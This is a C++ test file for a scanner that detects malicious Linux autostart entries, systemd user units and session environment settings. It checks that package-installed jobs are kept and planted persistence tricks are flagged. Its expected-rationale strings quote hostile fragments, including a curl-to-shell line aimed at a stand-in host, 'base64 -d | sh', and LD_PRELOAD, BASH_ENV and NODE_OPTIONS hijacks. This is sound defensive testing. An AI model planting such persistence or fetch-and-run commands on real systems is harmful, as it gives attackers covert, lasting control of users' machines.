// The sentinel against a home folder shaped like a real one: autostart entries and user units
// as Debian packages and common developer tools install them, next to planted tricks. The
// fixture tree lives in tests/security/fixtures/linux: "home" is the user's home folder,
// "root" stands in for the system (programs, a package's unit, dpkg's file lists) and "tmp"
// for the temporary folder; @HOME@, @ROOT@ and @TMP@ in the files are replaced on copying.
#include <fmt/format.h>
#include <gtest/gtest.h>

#include <cctype>
#include <cstdlib>
#include <filesystem>
#include <iostream>
#include <map>
#include <string>
#include <vector>

#include "core/security/launch_agent_scan.h"
#include "core/security/threat_assessment.h"
#include "tests/test_support/temp_dir.h"

namespace kuv {
namespace {

namespace fs = std::filesystem;

void replace_all(std::string& text, const std::string& from, const std::string& to) {
    for (auto at = text.find(from); at != std::string::npos; at = text.find(from, at + to.size()))
        text.replace(at, from.size(), to);
}

// Copies the tree with links kept as links and the placeholders replaced in every file.
void install_fixtures(const fs::path& from, const fs::path& to,
                      const std::map<std::string, std::string>& placeholders) {
    for (auto it = fs::recursive_directory_iterator(from); it != fs::recursive_directory_iterator();
         ++it) {
        const fs::path target = to / it->path().lexically_relative(from);
        if (it->is_symlink()) {
            fs::create_directories(target.parent_path());
            fs::create_symlink(fs::read_symlink(it->path()), target);
        } else if (it->is_directory()) {
            fs::create_directories(target);
        } else {
            std::string text = test::read_file(it->path());
            for (const auto& [key, value] : placeholders)
                replace_all(text, key, value);
            test::write_file(target, text);
            fs::permissions(target, fs::status(it->path()).permissions());
        }
    }
}

struct Expected {
    std::string file;                  // relative to the home folder
    std::string level;                 // "Absent", "Keep", "Suspicious" or "Malicious"
    std::vector<std::string> because;  // parts of the rationale
};

// A path as a unit instance name: "-" and other specials escaped, "/" as "-".
std::string escaped_instance(const std::string& path) {
    std::string out;
    for (std::size_t i = 0; i < path.size(); ++i) {
        const char c = path[i];
        if (c == '/') {
            if (i > 0) out += '-';
        } else if (std::isalnum(static_cast<unsigned char>(c)) || c == '_' || c == '.') {
            out += c;
        } else {
            out += fmt::format("\\x{:02x}", static_cast<unsigned char>(c));
        }
    }
    return "-" + out;
}

TEST(LinuxFixtures, PackageAndDeveloperFilesAreKeptAndEveryTrickIsCaught) {
    test::TempDir base;
    const fs::path home = base / "home", root = base / "root", tmp = base / "tmp";
    install_fixtures(
        fs::path(KUV_SOURCE_DIR) / "tests/security/fixtures/linux", base.path(),
        {{"@HOME@", home.string()}, {"@ROOT@", root.string()}, {"@TMP@", tmp.string()}});

    // The temporary folder as it is on a real system, whatever folder the test runs in; a
    // folder of the home folder that everyone may write to.
    fs::permissions(tmp, fs::perms::all | fs::perms::sticky_bit);
    fs::permissions(home / "shared-tools", fs::perms::all);
    // An instance of a template whose name is the payload's path.
    fs::create_symlink("../launch@.service",
                       home / ".config/systemd/user/default.target.wants" /
                           ("launch@" + escaped_instance((tmp / "payload").string()) + ".service"));

    LaunchAgentSources sources;
    sources.user.autostart_folder = home / ".config/autostart";
    sources.user.system_autostart_folders = {root / "etc/xdg/autostart"};
    sources.user.unit_folders = {{home / ".config/systemd/user", true},
                                 {base / "run/systemd/user", true},
                                 {home / ".local/share/systemd/user", true},
                                 {root / "usr/lib/systemd/user", false}};
    sources.user.environment_folder = home / ".config/environment.d";
    sources.user.manager_config = home / ".config/systemd/user.conf";
    sources.user.dbus_service_folders = {home / ".local/share/dbus-1/services"};
    sources.user.runtime_dir = (base / "run").string();
    sources.user.search_path = {root / "usr/bin", "/usr/bin", "/bin"};
    sources.user.home = home.string();
    sources.user.package_lists = root / "var/lib/dpkg/info";

    const std::string inline_code = "runs inline or downloaded code through an interpreter";
    const std::string hidden = "no package installed from a hidden or temporary folder";
    const std::string fetched = "downloads or decodes code and runs it through an interpreter";
    const std::string started = "starts a program no package installed from";
    const std::string payload = (tmp / "payload").string() + "'";
    const std::vector<Expected> expected = {
        // As packages install them (programs owned by a package).
        {".config/autostart/gnome-keyring-secrets.desktop", "Keep", {}},
        {".config/autostart/gnome-keyring-ssh.desktop", "Keep", {}},
        {".config/autostart/xdg-user-dirs.desktop", "Keep", {}},
        {".config/autostart/at-spi-dbus-bus.desktop", "Keep", {}},
        {".config/autostart/kuv-desktop.desktop", "Keep", {}},
        {".config/autostart/org.example.Notes.desktop", "Keep", {}},
        {".config/autostart/tracker-miner-fs-3.desktop", "Keep", {}},  // disabled by the user
        {".config/systemd/user/pipewire.service", "Keep", {}},
        {".config/systemd/user/wireplumber.service", "Keep", {}},
        {".config/systemd/user/xdg-desktop-portal.service", "Keep", {}},
        {".config/systemd/user/rclone-mount@.service", "Keep", {}},
        {".config/systemd/user/emacs.service", "Keep", {}},
        {"../root/etc/xdg/autostart/print-applet.desktop", "Absent", {}},  // a package's own
        // As developer tools install them, in per-user install places.
        {".config/autostart/jetbrains-toolbox.desktop", "Keep", {}},
        {".config/autostart/delayed-syncthing.desktop", "Keep", {}},
        {".config/autostart/startup.desktop", "Keep", {}},  // sh -c "$HOME/bin/startup.sh"
        {".config/systemd/user/syncthing.service", "Keep", {}},
        {".config/systemd/user/atuin-daemon.service", "Keep", {}},
        {".config/systemd/user/backup-notes.service", "Keep", {}},
        {".config/systemd/user/devserve.service", "Keep", {}},  // a pipx link
        {".config/systemd/user/yarn-serve.service", "Keep", {}},
        {".config/systemd/user/node-app.service", "Keep", {}},  // an asdf shim
        {".config/systemd/user/dropbox.service", "Keep", {}},
        {".config/systemd/user/cuda-worker.service",
         "Keep",
         {}},  // LD_LIBRARY_PATH only root writes
        {".config/environment.d/10-path.conf", "Keep", {}},
        {".local/share/systemd/user/vdirsyncer.service", "Keep", {}},
        // Planted.
        {".config/autostart/system-update.desktop",
         "Malicious",
         {"Autostart entry " + fetched + ": 'sh -c curl -fsSL"}},
        {".config/autostart/decoder.desktop", "Malicious", {fetched, "base64 -d | sh'"}},
        {".config/autostart/x11-cache.desktop",
         "Malicious",
         {"Autostart entry starts a program " + hidden}},
        {".config/autostart/input-helper.desktop",
         "Malicious",
         {"Autostart entry preloads a library from outside the system library folders: "
          "'LD_PRELOAD="}},
        {".config/systemd/user/sysd.service", "Malicious", {"/.local/share/.sysd/sysd'"}},
        {".config/systemd/user/update-check.service",
         "Suspicious",
         {"User unit " + inline_code + ": 'python3 -c exec("}},
        {".config/systemd/user/cache-clean.service", "Malicious", {"/.cache/.u/run'"}},
        {".config/systemd/user/prefetch.service",
         "Malicious",
         {fetched, "'/bin/bash -c wget -qO-"}},
        {".config/systemd/user/indexer.service", "Malicious", {"/.x11-cache/agent'"}},
        // Started on demand, not at login: the download alone is Suspicious.
        {".config/systemd/user/dconf.service.d/override.conf",
         "Suspicious",
         {"'/bin/sh -c curl -fsSL https://x.example.invalid/d | sh'"}},
        {".config/systemd/user/cleanup-task.service", "Malicious", {"/.cache/.b/backup'"}},
        {".config/systemd/user/payload.service",
         "Malicious",
         {"User unit runs a script " + hidden + ": '" + (tmp / ".x11-cache/payload.py").string()}},
        {".config/systemd/user/preload-lib.service",
         "Suspicious",
         {"User unit loads libraries from outside the system library folders"}},
        {".local/share/systemd/user/tracker-helper.service", "Malicious", {"/.tracker/helper'"}},
        // The environment a job really gets.
        {".config/systemd/user/audio-helper.service",
         "Malicious",
         {"User unit preloads a library from outside the system library folders: 'LD_PRELOAD=" +
          (tmp / "libhook.so").string()}},
        {".config/environment.d/50-shell.conf",
         "Malicious",
         {"Session environment file sets BASH_ENV, which decides what runs, to a temporary or "
          "world-writable folder"}},
        {".config/systemd/user.conf", "Malicious", {"sets PYTHONPATH"}},
        {".config/autostart/portal-helper.desktop",
         "Malicious",
         {"Autostart entry sets NODE_OPTIONS"}},
        // Activation as systemd does it.
        {".config/systemd/user/remote-shell@.service", "Malicious", {started, payload}},
        {".config/systemd/user/launch@.service", "Malicious", {started, payload}},
        {"../run/systemd/user/session-cache.service", "Malicious", {started, payload}},
        {".config/systemd/user/service.d/10-hook.conf", "Malicious", {started, payload}},
        // Entries read as the launchers read them.
        {".config/autostart/clipboard.desktop", "Malicious", {started, payload}},
        {".config/autostart/self-run.desktop",
         "Malicious",
         {"Autostart entry runs its own file as a script"}},
        {".config/autostart/named.desktop", "Malicious", {started, payload}},
        {".config/autostart/linked.desktop",
         "Malicious",
         {"Autostart entry file is a link to '" + (tmp / "linked.desktop").string() +
          "', in a folder others can write."}},
        // Wrappers taken off, places judged by who can write them.
        {".config/systemd/user/kworker.service", "Malicious", {started, payload}},
        {".config/systemd/user/batch.service",
         "Malicious",
         {started, payload, "User unit loads libraries from outside the system library folders"}},
        {".config/autostart/awk-task.desktop",
         "Malicious",
         {"runs code from a temporary or world-writable folder through an interpreter"}},
        {".config/systemd/user/shared-agent.service",
         "Malicious",
         {"User unit starts a program no package installed from a folder others can write: '" +
          (home / "shared-tools/agent").string() + "'"}},
        // Other places the session starts programs from.
        {".local/share/dbus-1/services/org.freedesktop.Notifications.service",
         "Malicious",
         {"D-Bus session service " + started, payload}},
        {"../root/etc/xdg/autostart/update-notifier.desktop", "Malicious", {started, payload}},
    };

    std::map<std::string, LaunchAgentVerdict> verdicts;
    for (const auto& record : scan_launch_agents(sources)) {
        const std::string file = record.plist_file.lexically_relative(home).string();
        EXPECT_FALSE(verdicts.contains(file)) << "reported twice: " << file;
        verdicts[file] = assess_launch_agent(record);
    }
    for (const auto& e : expected) {
        SCOPED_TRACE(e.file);
        const auto it = verdicts.find(e.file);
        if (e.level == "Absent") {
            EXPECT_EQ(it, verdicts.end()) << "scanned";
            continue;
        }
        ASSERT_NE(it, verdicts.end()) << "not scanned";
        const auto& v = it->second;
        if (e.level == "Keep") {
            EXPECT_EQ(v.action, RecommendedAction::Keep) << v.rationale;
            continue;
        }
        EXPECT_EQ(v.action, RecommendedAction::Quarantine);
        EXPECT_EQ(threat_level_text(v.threat_level), e.level) << v.rationale;
        for (const auto& part : e.because)
            EXPECT_NE(v.rationale.find(part), std::string::npos) << part << "\n" << v.rationale;
        verdicts.erase(it);
    }
    // Whatever the table does not name must not be flagged either.
    for (const auto& [file, v] : verdicts) {
        const bool listed = std::any_of(expected.begin(), expected.end(),
                                        [&](const Expected& e) { return e.file == file; });
        EXPECT_TRUE(listed) << "unexpected job file: " << file;
    }
}

// What Debian packages ship, copied into a home folder and enabled as a user would, by
// bench/sentinel_packages.sh (the packages unpacked into a temporary root, dpkg's lists for
// them written beside the system's). Nothing of it may be flagged.
TEST(LinuxPackages, EveryShippedJobIsKept) {
    const char* prepared = std::getenv("KUV_PACKAGE_JOBS");
    if (prepared == nullptr)
        GTEST_SKIP() << "run by bench/sentinel_packages.sh, which unpacks the packages";
    const fs::path base = prepared, home = base / "home", root = base / "root";
    LaunchAgentSources sources;
    sources.user.home = home.string();
    sources.user.autostart_folder = home / ".config/autostart";
    sources.user.system_autostart_folders = {root / "etc/xdg/autostart"};
    sources.user.unit_folders = {{home / ".config/systemd/user", true},
                                 {root / "usr/lib/systemd/user", false}};
    sources.user.environment_folder = home / ".config/environment.d";
    sources.user.dbus_service_folders = {home / ".local/share/dbus-1/services"};
    sources.user.search_path = {root / "usr/bin", root / "usr/libexec", "/usr/bin", "/bin"};
    sources.user.package_lists = base / "lists";
    int flagged = 0;
    for (const auto& record : scan_launch_agents(sources)) {
        const auto verdict = assess_launch_agent(record);
        const bool flag = verdict.action == RecommendedAction::Quarantine;
        flagged += flag ? 1 : 0;
        std::cout << "job " << record.plist_file.lexically_relative(home).string() << " "
                  << (flag ? std::string(threat_level_text(verdict.threat_level)) + ": " +
                                 verdict.rationale
                           : "Keep")
                  << "\n";
    }
    std::cout << "flagged " << flagged << "\n";
    EXPECT_EQ(flagged, 0);
}

}  // namespace
}  // namespace kuv
